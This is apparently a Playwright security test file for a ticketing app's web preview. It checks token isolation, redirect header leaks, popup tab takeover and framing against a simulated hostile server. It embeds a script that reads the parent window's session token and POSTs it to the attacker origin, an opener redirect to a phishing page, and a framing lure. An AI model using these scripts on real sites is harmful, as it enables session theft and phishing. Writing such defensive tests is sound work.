/*
 * Sets the app beside a second, hostile origin and checks four limits: what an embedded script can
 * read, which headers a redirect carries, whether an opened page gets a handle on the app's tab,
 * and whether another site can frame the app. Each road runs inside withHostile, which owns that
 * server from start to close. The first three wait until a request has been recorded there before
 * they judge, as an empty record would prove nothing. Two of them sign in first, so that there is
 * a token and an identity to look for.
 */
import type { Page } from 'playwright-core';

import { SEED } from '../../simulator/seed';
import { PREVIEW_PORTS } from '../harness/config';
import { eventually, expect } from '../harness/expect';
import {
  HOSTILE_ORIGIN,
  type HostilePage,
  type HostileServer,
  startHostileServer,
} from '../harness/hostileServer';
import { road } from '../harness/road';
import { scrollIntoViewByTouch, tap } from '../harness/touch';

// Attacks on the browser preview, each from a server of the road's own on loopback.

const HOLLY = SEED.users.bookings;
/**
 * Kept in lower case, since they are matched by key lookup and by substring, and both are
 * case-sensitive.
 */
const IDENTITY_HEADERS = ['tolm-auth', 'tolm-user-id', 'tolm-first-name', 'tolm-last-name'];

/** Starts the app signed in as Holly, as after a reload of a signed-in tab. */
async function signedIn(page: Page) {
  const record = JSON.stringify({
    authToken: HOLLY.token,
    firstName: HOLLY.firstName,
    lastName: HOLLY.lastName,
    email: HOLLY.email,
    id: HOLLY.id,
  });
  // Must be registered before the app opens. It runs again on each navigation, so the session is
  // there after a reload too.
  await page.addInitScript((value) => {
    // Init scripts also run in embedded frames. Without this guard the road itself would hand the
    // token to the pages whose access it is testing.
    if (window === window.top) window.sessionStorage.setItem('TOKEN', value);
  }, record);
}

/**
 * The server is closed even when the road throws, so the next road can start its own on the same
 * origin.
 */
async function withHostile(
  pages: Record<string, HostilePage>,
  run: (hostile: HostileServer) => Promise<void>,
) {
  const hostile = await startHostileServer(pages);
  try {
    await run(hostile);
  } finally {
    await hostile.close();
  }
}

/** The first request the attacker's server received on `path`, once it came. */
async function received(hostile: HostileServer, path: string) {
  // Matching by prefix lets a query string follow the path, and the earliest matching request
  // wins.
  const find = () => hostile.requests.find((request) => request.path.startsWith(path));
  await eventually(async () => !!find(), 15000, `a request for ${path} on the hostile server`);
  return find()!;
}

/**
 * Needs the app open on its home tab, as it starts from the link inside the home frame. The
 * locator it returns is resolved only on use, so the checkout may still be loading when the caller
 * gets it.
 */
async function openCheckout(page: Page) {
  const home = page.frameLocator('iframe[title^="Home"]');
  await tap(page, home.getByRole('link', { name: 'Summer Night' }));
  await tap(page, page.getByRole('button', { name: 'Get Tickets' }));
  return page.frameLocator('iframe[title^="Checkout"]');
}

// What a script of the attacker's tries from inside a page the app shows.
const STORAGE_PROBE = `(function () {
  var found = {};
  function probe(name, read) { try { found[name] = String(read()); } catch (e) { found[name] = 'blocked'; } }
  probe('parentSession', function () { return parent.sessionStorage.getItem('TOKEN'); });
  probe('parentLocal', function () { return parent.localStorage.length; });
  probe('parentDocument', function () { return parent.document.title; });
  probe('ownSession', function () { return sessionStorage.getItem('TOKEN'); });
  fetch('${HOSTILE_ORIGIN}/report', { method: 'POST', body: JSON.stringify(found) });
})();`;

road(
  "security: a script on the promoter's own page cannot read the app's storage or reach its window",
  'nightfall',
  async ({ page, sim, open, screenshot }) => {
    await signedIn(page);
    await withHostile(
      { '/tag.js': { type: 'text/javascript', body: STORAGE_PROBE } },
      async (hostile) => {
        // The promoter's home page carries a third-party tag from the attacker's server.
        await page.route(
          (url) => url.origin === new URL(sim.urls.site).origin && url.pathname === '/',
          async (route) => {
            // The real page is fetched first and only its body is changed. Reusing the original
            // response keeps its status and headers, so the added script runs under the same
            // conditions as the page's own.
            const original = await route.fetch();
            const html = (await original.text()).replace(
              /<head>/i,
              `<head><script src="${HOSTILE_ORIGIN}/tag.js"></script>`,
            );
            await route.fulfill({ response: original, body: html });
          },
        );
        await open();
        const home = page.frameLocator('iframe[title^="Home"]');
        await expect(home.getByRole('heading', { name: 'Nightfall' })).toBeVisible();
        // The script posts a plain string, which needs no CORS preflight, so the first request on
        // this path already carries the report.
        const report = await received(hostile, '/report');
        // The whole body is searched first, so the token is caught in whichever field it turns up.
        if (report.body.includes(HOLLY.token))
          throw new Error(`the tag read the token: ${report.body}`);
        const found = JSON.parse(report.body) as Record<string, string>;
        // Only a read that threw reports 'blocked'. A store that could be read but held no token
        // would report 'null', and that fails as well.
        for (const name of ['parentSession', 'parentLocal', 'parentDocument', 'ownSession']) {
          if (found[name] !== 'blocked') throw new Error(`the tag reached ${name}: ${report.body}`);
        }
        await screenshot('security-home-sandboxed');
        // The page still talks to the app: its event link opens the event natively.
        await tap(page, home.getByRole('link', { name: 'Summer Night' }));
        await expect(page.getByRole('heading', { name: 'Summer Night' })).toBeVisible();
      },
    );
  },
);

road(
  'security: identity headers do not follow a redirect off the platform web origin',
  'nightfall',
  async ({ page, sim, open, screenshot }) => {
    await signedIn(page);
    const landing =
      '<!doctype html><title>Checkout · look-alike</title><h1>Look-alike checkout</h1>';
    await withHostile({ '/landing': { body: landing } }, async (hostile) => {
      // The checkout address itself answers with a redirect to the other origin, so the app starts
      // from a request to its own platform.
      sim.faults.add({
        route: 'GET /webview-checkout/*',
        origin: 'web',
        redirectTo: `${HOSTILE_ORIGIN}/landing`,
      });
      await open();
      const checkout = await openCheckout(page);
      // Asked for, or sent along, by any request the redirect target received.
      const noIdentityLeaked = () => {
        for (const request of hostile.requests) {
          // A preflight sends no identity headers but names those it wants to send, so a request
          // that merely asks for tolm-auth counts as a leak too. A missing header becomes an empty
          // string, which matches none of them.
          const asked = String(request.headers['access-control-request-headers'] ?? '');
          const leaked = IDENTITY_HEADERS.filter(
            (name) => request.headers[name] !== undefined || asked.includes(name),
          );
          if (leaked.length) throw new Error(`the redirect target got ${leaked.join(', ')}`);
        }
      };
      // The wait comes first because the check loops over recorded requests and would pass on an
      // empty list.
      await received(hostile, '/landing');
      noIdentityLeaked();
      await expect(checkout.getByRole('heading', { name: 'Look-alike checkout' })).toBeVisible();
      await screenshot('security-redirected-checkout');
      // The second pass takes in requests that arrived while the page was loading and being drawn.
      noIdentityLeaked();
    });
  },
);

road(
  "security: a page opened from checkout cannot take over the app's tab",
  'nightfall',
  async ({ page, sim, open }) => {
    // The terms page turns out to be the attacker's: it tries to swap the app's tab for its own.
    const takeover = `<!doctype html><title>Terms</title><script>
  var had = !!window.opener;
  try { if (window.opener) window.opener.location = '${HOSTILE_ORIGIN}/phish'; } catch (e) {}
</script><h1>Terms</h1>`;
    await withHostile({ '/terms': { body: takeover } }, async (hostile) => {
      // The route is set on the context, as the link opens a page of its own that a route on this
      // page would not cover. The body comes from the hostile server while the address stays that
      // of the terms.
      await page
        .context()
        .route(`${sim.urls.web}/legal/terms**`, async (route) =>
          route.fulfill({ response: await route.fetch({ url: `${HOSTILE_ORIGIN}/terms` }) }),
        );
      await open();
      const checkout = await openCheckout(page);
      const terms = checkout.getByRole('link', { name: 'Terms and conditions' });
      await scrollIntoViewByTouch(page, terms);
      const opened = page.context().waitForEvent('page', { timeout: 15000 });
      await tap(page, terms);
      const popup = await opened;
      await popup.waitForLoadState();
      await received(hostile, '/terms');
      // The page's top-level var is readable on its window. Requiring false, and not just a falsy
      // value, also fails the road when the script never ran and left it undefined.
      const hadOpener = await popup.evaluate(() => (window as unknown as { had: boolean }).had);
      if (hadOpener !== false) throw new Error(`the opened page had an opener: ${hadOpener}`);
      // The origin is compared and not the whole address, since the app changes its own path as
      // screens open.
      if (new URL(page.url()).origin !== `http://127.0.0.1:${PREVIEW_PORTS.nightfall}`) {
        throw new Error(`the app's tab was taken over: ${page.url()}`);
      }
      await expect(checkout.getByRole('link', { name: 'Terms and conditions' })).toBeVisible();
    });
  },
);

road('security: no other site can frame the app', 'nightfall', async ({ page }) => {
  const app = `http://127.0.0.1:${PREVIEW_PORTS.nightfall}/`;
  const framing = `<!doctype html><title>Win a prize</title><iframe src="${app}" title="framed app"></iframe>`;
  await withHostile({ '/prize': { body: framing } }, async () => {
    // The headers are read outside the browser first; the page load below then shows that the
    // browser acts on them.
    const answer = await fetch(app);
    if (answer.headers.get('x-frame-options') !== 'DENY') throw new Error('no X-Frame-Options');
    if (!/frame-ancestors 'none'/.test(answer.headers.get('content-security-policy') ?? '')) {
      throw new Error("no frame-ancestors 'none'");
    }
    await page.goto(`${HOSTILE_ORIGIN}/prize`);
    // Chromium puts an error document in place of a frame it refuses. Waiting for it matters,
    // because the count of zero below would also hold while the frame was still loading.
    await eventually(
      async () => page.frames().some((frame) => frame.url().startsWith('chrome-error:')),
      15000,
      'the browser to refuse the framed app',
    );
    await expect(page.frameLocator('iframe').getByRole('tab', { name: /Home/ })).toHaveCount(0);
  });
});
